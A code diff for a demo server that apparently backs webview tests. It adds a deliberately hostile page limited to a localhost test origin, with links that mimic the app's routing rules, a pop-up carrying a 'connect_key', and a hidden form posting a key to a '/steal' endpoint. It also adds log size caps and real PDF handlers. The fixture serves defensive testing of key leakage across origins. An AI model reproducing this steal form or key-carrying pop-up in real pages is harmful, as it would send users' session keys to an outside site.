@@ -6,6 +6,7 @@
 import { readFile } from "node:fs/promises";
 import { resolve } from "node:path";
 import { jsonResponse, textResponse, type DemoRequest, type DemoRoute } from "../route_types";
+import { clubPdf } from "./pdf_docs";
 
 type Logged = { kind: string; values: Record<string, string> };
 const logOf = (req: DemoRequest): Logged[] => req.scope.data("webview-log", () => []);
@@ -53,36 +54,57 @@ function indexPage(req: DemoRequest): string {
   return links.map(([href, label]) => `<a href="${esc(href)}">${label}</a>`).join("");
 }
 
-// A one-page PDF that any reader opens.
-function smallPdf(): Buffer {
-  const objects = [
-    "<< /Type /Catalog /Pages 2 0 R >>",
-    "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
-    "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 100] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>",
-    "<< /Length 44 >>\nstream\nBT /F1 18 Tf 20 40 Td (Demo PDF) Tj ET\nendstream",
-    "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
-  ];
-  let text = "%PDF-1.4\n";
-  const offsets: number[] = [];
-  objects.forEach((body, i) => {
-    offsets.push(text.length);
-    text += `${i + 1} 0 obj\n${body}\nendobj\n`;
-  });
-  const xref = text.length;
-  text += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
-  text += offsets.map((o) => `${String(o).padStart(10, "0")} 00000 n \n`).join("");
-  text += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
-  return Buffer.from(text, "latin1");
+// The origin of the test's second server, from "?other=" (an https address on this machine only).
+function testOrigin(req: DemoRequest): string | null {
+  try {
+    const url = new URL(req.query.get("other") ?? "");
+    const local = url.hostname === "127.0.0.1" || url.hostname === "localhost";
+    return url.protocol === "https:" && local ? url.origin : null;
+  } catch {
+    return null;
+  }
 }
 
-const pdf = () => ({
+// An organisation page gone bad: links that name the app's rules on another origin, and a pop-up
+// that would carry a key there.
+function hostilePage(req: DemoRequest) {
+  const other = testOrigin(req);
+  if (other === null) return html("שגיאה", "<p>חסר ?other=</p>", 400);
+  const links: [string, string][] = [
+    [other + "/x?mailto:", "mailto בשאילתה"],
+    [other + "/x#waze:", "waze בקטע"],
+    [other + "/a/x", "נתיב a באתר אחר"],
+    [other + "/g/", "נתיב g באתר אחר"],
+    [other + "/x?logout", "התנתקות באתר אחר"],
+    [other + "/?scr:1&page=logoff", "יעד התנתקות באתר אחר"],
+  ];
+  const body =
+    links.map(([href, label]) => `<a href="${esc(href)}">${label}</a>`).join("") +
+    `<button type="button" id="pop" data-to="${esc(other)}/pop?connect_key=K">חלון לאתר אחר</button>` +
+    '<button type="button" id="pop-own" data-to="/site/wv/page2.aspx">חלון באתר</button>' +
+    `<form action="${esc(other)}/steal" method="post" target="_blank"><input type="hidden" name="k" value="K"><button>טופס לחלון באתר אחר</button></form>` +
+    '<script src="/site/wv/hostile.js"></script>';
+  return html("דף עוין", body);
+}
+
+const hostileScript =
+  'for (const id of ["pop", "pop-own"]) { const b = document.getElementById(id);' +
+  ' b.addEventListener("click", () => { window.__opened = String(window.open(b.dataset.to, "_blank")); }); }';
+
+// The PDFs the pages link to are the club's documents (demo/handlers/pdf_docs.ts).
+const pdfFor = (name: string) => async () => ({
   status: 200,
   headers: { "content-type": "application/pdf" },
-  body: smallPdf(),
+  body: Buffer.from(await clubPdf(name)),
 });
 
+// Each scope keeps its last records only, as the request log does: a long run stays flat.
+const LOG_LIMIT = 500;
+
 function record(req: DemoRequest, kind: string, values: URLSearchParams): void {
-  logOf(req).push({ kind, values: Object.fromEntries(values) });
+  const log = logOf(req);
+  if (log.length >= LOG_LIMIT) log.shift();
+  log.push({ kind, values: Object.fromEntries(values) });
 }
 
 async function appIndex(): Promise<Buffer> {
@@ -101,6 +123,12 @@ export const webPageRoutes: DemoRoute[] = [
     handle: () => textResponse(200, siteCss, "text/css; charset=utf-8"),
   },
   { method: "GET", path: "/site/wv/index.aspx", handle: (req) => html("דף האתר", indexPage(req)) },
+  { method: "GET", path: "/site/wv/hostile.aspx", handle: hostilePage },
+  {
+    method: "GET",
+    path: "/site/wv/hostile.js",
+    handle: () => textResponse(200, hostileScript, "text/javascript; charset=utf-8"),
+  },
   {
     method: "GET",
     path: "/site/wv/page2.aspx",
@@ -121,7 +149,9 @@ export const webPageRoutes: DemoRoute[] = [
     path: "/site/wv/missing.aspx",
     handle: () => html("העמוד לא נמצא", "<p>404</p>", 404),
   },
-  { method: "GET", path: /^\/site\/wv\/doc\.pdf$|^\/site\/pdf$|^\/site\/ticket$/, handle: pdf },
+  { method: "GET", path: "/site/wv/doc.pdf", handle: pdfFor("club_rules.pdf") },
+  { method: "GET", path: "/site/pdf", handle: pdfFor("guide.pdf") },
+  { method: "GET", path: "/site/ticket", handle: pdfFor("ticket.pdf") },
   {
     method: "GET",
     path: "/site/wv/hang.aspx",
@@ -213,7 +243,9 @@ export const webPageRoutes: DemoRoute[] = [
     method: "GET",
     path: "/__demo/gift",
     handle: (req) => {
-      giftsOf(req).set(req.query.get("key") ?? "", req.query.get("code") ?? "");
+      const gifts = giftsOf(req);
+      if (gifts.size >= LOG_LIMIT) gifts.delete(gifts.keys().next().value ?? "");
+      gifts.set(req.query.get("key") ?? "", req.query.get("code") ?? "");
       return textResponse(200, "filed");
     },
   },
